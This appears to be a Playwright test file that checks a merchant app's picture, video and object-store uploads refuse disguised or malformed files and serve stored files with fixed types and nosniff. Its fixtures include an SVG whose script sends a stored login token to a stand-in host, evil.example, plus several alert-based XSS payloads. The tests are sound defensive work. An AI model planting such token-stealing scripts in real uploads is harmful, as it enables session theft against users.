// Uploads take what they say they take, as a merchant meets them: the picture field refuses a file that
// is no picture and sends a large photo as a phone's compressed pick does; the carousel's video takes
// only a video that loads and shows how much of it has gone up; the general upload keeps pictures only
// and serves them as pictures; the object store keeps only the video types its policy names.
import type { APIRequestContext, Locator, Page } from '@playwright/test'
import { test, expect, backend, openLoggedIn, toast, APP, BACKEND } from './support'
import { MERCHANT_PHONE, openAsMerchant, view } from './merchant-steps'
import { CLIP, SELF_SHOP, VIDEO } from './shop-pages-steps'
import { grainPng, quadrantPng } from './png'

const SIGN_UP = 'pages/Shops/Go'
const UNREADABLE = '图片无法读取，请重新选择'

type Picked = { name: string; mimeType: string; buffer: Buffer }

const uploadCalls = async (request: APIRequestContext) =>
  (await backend.calls(request)).filter((c) => c.method === 'POST' && c.path === '/setup/oss/1')

/** Width, height and type of a stored picture, as the page decodes it from its address. */
const storedPicture = (page: Page, address: string) =>
  page.evaluate(async (url) => {
    const res = await fetch(url)
    const blob = await res.blob()
    const bitmap = await createImageBitmap(blob)
    return {
      width: bitmap.width,
      height: bitmap.height,
      type: res.headers.get('content-type'),
      sniff: res.headers.get('x-content-type-options'),
      bytes: blob.size,
    }
  }, address)

async function openLogo(page: Page, request: APIRequestContext): Promise<Locator> {
  await openLoggedIn(page, request, SIGN_UP)
  const field = view(page, SIGN_UP).locator('[data-test="logo"]')
  await expect(field.locator('input[type="file"]')).toBeAttached()
  return field
}

test.describe('the picture field takes pictures only', () => {
  const notPictures: [string, Picked][] = [
    [
      'a text file',
      { name: 'notes.txt', mimeType: 'text/plain', buffer: Buffer.from('采购清单：面粉 20 斤') },
    ],
    [
      'a page named as a photo',
      { name: 'logo.jpg', mimeType: 'image/jpeg', buffer: Buffer.from('<html><body>logo</body></html>') },
    ],
    [
      'a PNG whose bytes stop after its signature',
      { name: 'logo.png', mimeType: 'image/png', buffer: Buffer.from('89504e470d0a1a0a', 'hex') },
    ],
  ]
  for (const [name, file] of notPictures) {
    test(`${name} is refused with a message, shows no tile and is never sent`, async ({ page, request }) => {
      const field = await openLogo(page, request)
      await field.locator('input[type="file"]').setInputFiles(file)
      await expect(toast(page)).toHaveText(UNREADABLE)
      await expect(field.locator('.van-uploader__preview')).toHaveCount(0)
      // the field still offers a new pick
      await expect(field.locator('.van-uploader__upload')).toBeVisible()
      expect(await uploadCalls(request)).toEqual([])
    })
  }

  test('an 8 MB photo goes up scaled to 1,600 px as a JPEG; a small PNG goes up byte for byte', async ({
    page,
    request,
  }) => {
    const photo = grainPng(2800, 1000)
    expect(photo.length).toBeGreaterThan(8_000_000)
    const field = await openLogo(page, request)
    const reply = page.waitForResponse((r) => r.url().endsWith('/api/setup/oss/1'))
    await field
      .locator('input[type="file"]')
      .setInputFiles({ name: 'IMG_2027.png', mimeType: 'image/png', buffer: photo })
    const { fileName } = await (await reply).json()
    // the fixture keeps what went up byte for byte
    const big = await storedPicture(page, fileName)
    expect(big).toMatchObject({ width: 1600, height: 571, type: 'image/jpeg', sniff: 'nosniff' })
    expect(big.bytes).toBeLessThan(photo.length / 2)
    await expect(field.locator('.van-uploader__mask')).toHaveCount(0)
    await page.screenshot({ path: 'test-results/screens/mends-uploads-photo.png' })

    await field.locator('.van-uploader__preview-delete').click()
    const small = quadrantPng(300)
    const second = page.waitForResponse((r) => r.url().endsWith('/api/setup/oss/1'))
    await field
      .locator('input[type="file"]')
      .setInputFiles({ name: 'logo.png', mimeType: 'image/png', buffer: small })
    const kept = await (await request.get((await (await second).json()).fileName)).body()
    expect(Buffer.compare(kept, small)).toBe(0)
  })
})

test.describe('the carousel video takes a video that loads', () => {
  const refused: [string, Picked, string][] = [
    [
      'a file of zeros named as a video',
      { name: 'clip.webm', mimeType: 'video/webm', buffer: Buffer.alloc(2 * 1024 * 1024) },
      '视频无法读取，请重新选择',
    ],
    // a real video under a page's name would be stored, and served, under that name
    [
      'a video named as a page',
      { name: 'clip.html', mimeType: 'text/html', buffer: CLIP },
      '请选择 mp4、mov、webm 或 m4v 格式的视频',
    ],
    [
      'a drawing with a script',
      {
        name: 'cover.svg',
        mimeType: 'image/svg+xml',
        buffer: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'),
      },
      '请选择 mp4、mov、webm 或 m4v 格式的视频',
    ],
  ]
  for (const [name, file, message] of refused) {
    test(`${name} is refused with "${message}" before anything goes up`, async ({ page, request }) => {
      await openAsMerchant(page, request, VIDEO, SELF_SHOP)
      const form = view(page, VIDEO)
      const chooser = page.waitForEvent('filechooser')
      await form.locator('[data-test="pick-video"]').click()
      await (await chooser).setFiles(file)
      await expect(toast(page)).toHaveText(message)
      await expect(form.locator('[data-test="video"]')).toHaveCount(0)
      await expect(form.locator('[data-test="pick-video"]')).toBeVisible()
      const calls = (await backend.calls(request)).map((c) => c.path)
      expect(calls.filter((p) => p === '/setup/oss/signUrl' || p.startsWith('/oss-store'))).toEqual([])
    })
  }

  test('a video shows the share that has gone up while the store has not answered', async ({
    page,
    request,
  }) => {
    await openAsMerchant(page, request, VIDEO, SELF_SHOP)
    const form = view(page, VIDEO)
    // the store takes the file at once and answers later
    await backend.fault(request, { method: 'POST', path: '/oss-store', delay: 3000, late: true, times: 1 })
    const chooser = page.waitForEvent('filechooser')
    await form.locator('[data-test="pick-video"]').click()
    await (await chooser).setFiles({ name: 'clip.webm', mimeType: 'video/webm', buffer: CLIP })
    const tile = form.locator('[data-test="video"]')
    await expect(tile).toHaveAttribute('data-state', 'uploading')
    await expect(tile.locator('[data-test="video-progress"]')).toHaveText('100%')
    await expect(tile.getByRole('progressbar')).toHaveAttribute('aria-valuenow', '100')
    await page.screenshot({ path: 'test-results/screens/mends-uploads-video-progress.png' })
    await expect(tile).toHaveAttribute('data-state', 'success', { timeout: 10_000 })
    await expect(tile.locator('[data-test="video-progress"]')).toHaveCount(0)
  })
})

/** Sends a file to the general upload through the app's own origin, as the app does. */
async function generalUpload(request: APIRequestContext, token: string, file: Picked) {
  const r = await request.post(`${APP}/api/setup/oss/1`, {
    headers: { Authorization: `Bearer ${token}` },
    multipart: { file },
  })
  return (await r.json()) as { code: number; msg?: string; fileName?: string }
}

test.describe('the general upload keeps pictures only', () => {
  const refused: [string, Picked][] = [
    [
      'an SVG with a script',
      {
        name: 'logo.svg',
        mimeType: 'image/svg+xml',
        buffer: Buffer.from(
          '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage["App-Token"])</script></svg>',
        ),
      },
    ],
    [
      'a page named as a JPEG',
      {
        name: 'logo.jpg',
        mimeType: 'image/jpeg',
        buffer: Buffer.from('<html><script>alert(localStorage.getItem("App-Token"))</script></html>'),
      },
    ],
    ['an empty file', { name: 'logo.png', mimeType: 'image/png', buffer: Buffer.alloc(0) }],
    [
      'a 60 MB file that starts as a PNG',
      {
        name: 'big.png',
        mimeType: 'image/png',
        buffer: Buffer.concat([quadrantPng(10), Buffer.alloc(60 * 1024 * 1024)]),
      },
    ],
  ]
  for (const [name, file] of refused) {
    test(`refuses ${name} and serves nothing`, async ({ request }) => {
      const reply = await generalUpload(request, await backend.token(request), file)
      expect(reply.code).toBe(500)
      expect(reply.msg).toMatch(/图片|文件/)
      expect(reply.fileName).toBeUndefined()
    })
  }

  test('keeps a real PNG and serves it from the app origin as a picture, never sniffed', async ({
    request,
  }) => {
    const png = quadrantPng(40)
    // named and typed as a page: the bytes decide
    const reply = await generalUpload(request, await backend.token(request), {
      name: 'a.html',
      mimeType: 'text/html',
      buffer: png,
    })
    expect(reply.code).toBe(200)
    expect(reply.fileName!.startsWith(`${APP}/api/profile/upload/`)).toBe(true)
    expect(reply.fileName).toMatch(/\.png$/)
    const served = await request.get(reply.fileName!)
    expect(served.headers()['content-type']).toBe('image/png')
    expect(served.headers()['x-content-type-options']).toBe('nosniff')
    expect(Buffer.compare(await served.body(), png)).toBe(0)
  })
})

test.describe('the object store keeps the video types its policy names', () => {
  async function policy(request: APIRequestContext) {
    const token = await backend.token(request, MERCHANT_PHONE)
    const r = await request.get(`${BACKEND}/setup/oss/signUrl`, {
      headers: { Authorization: `Bearer ${token}` },
    })
    return (await r.json()).data as {
      host: string
      dir: string
      policy: string
      accessId: string
      signature: string
    }
  }
  const store = (
    request: APIRequestContext,
    p: Awaited<ReturnType<typeof policy>>,
    key: string,
    file: Picked,
  ) =>
    request.post(`${BACKEND}/oss-store`, {
      multipart: {
        name: file.name,
        key,
        policy: p.policy,
        OSSAccessKeyId: p.accessId,
        success_action_status: '200',
        signature: p.signature,
        file,
      },
    })

  const refused: [string, string][] = [
    ['a page', 'text/html'],
    ['a drawing', 'image/svg+xml'],
    ['a script', 'application/javascript'],
  ]
  for (const [name, type] of refused) {
    test(`refuses ${name} under a signed policy and serves nothing`, async ({ request }) => {
      const p = await policy(request)
      const key = `${p.dir}.html`
      const r = await store(request, p, key, {
        name: 'x.html',
        mimeType: type,
        buffer: Buffer.from('<script>alert(1)</script>'),
      })
      expect(r.status()).toBe(403)
      expect((await request.get(`${BACKEND}/oss-store/${key}`)).status()).toBe(404)
    })
  }

  test('pins the types in the policy and serves a stored video with its type, never sniffed', async ({
    request,
  }) => {
    const p = await policy(request)
    const doc = JSON.parse(Buffer.from(p.policy, 'base64').toString('utf8')) as { conditions: unknown[] }
    const pinned = doc.conditions.find(
      (c) => Array.isArray(c) && c[0] === 'in' && c[1] === '$content-type',
    ) as [string, string, string[]] | undefined
    expect(pinned?.[2]).toContain('video/webm')
    expect(pinned?.[2].every((t) => t.startsWith('video/'))).toBe(true)
    const key = `${p.dir}.webm`
    expect(
      (await store(request, p, key, { name: 'clip.webm', mimeType: 'video/webm', buffer: CLIP })).status(),
    ).toBe(200)
    const served = await request.get(`${BACKEND}/oss-store/${key}`)
    expect(served.headers()['content-type']).toBe('video/webm')
    expect(served.headers()['x-content-type-options']).toBe('nosniff')
    expect(Buffer.compare(await served.body(), CLIP)).toBe(0)
  })
})
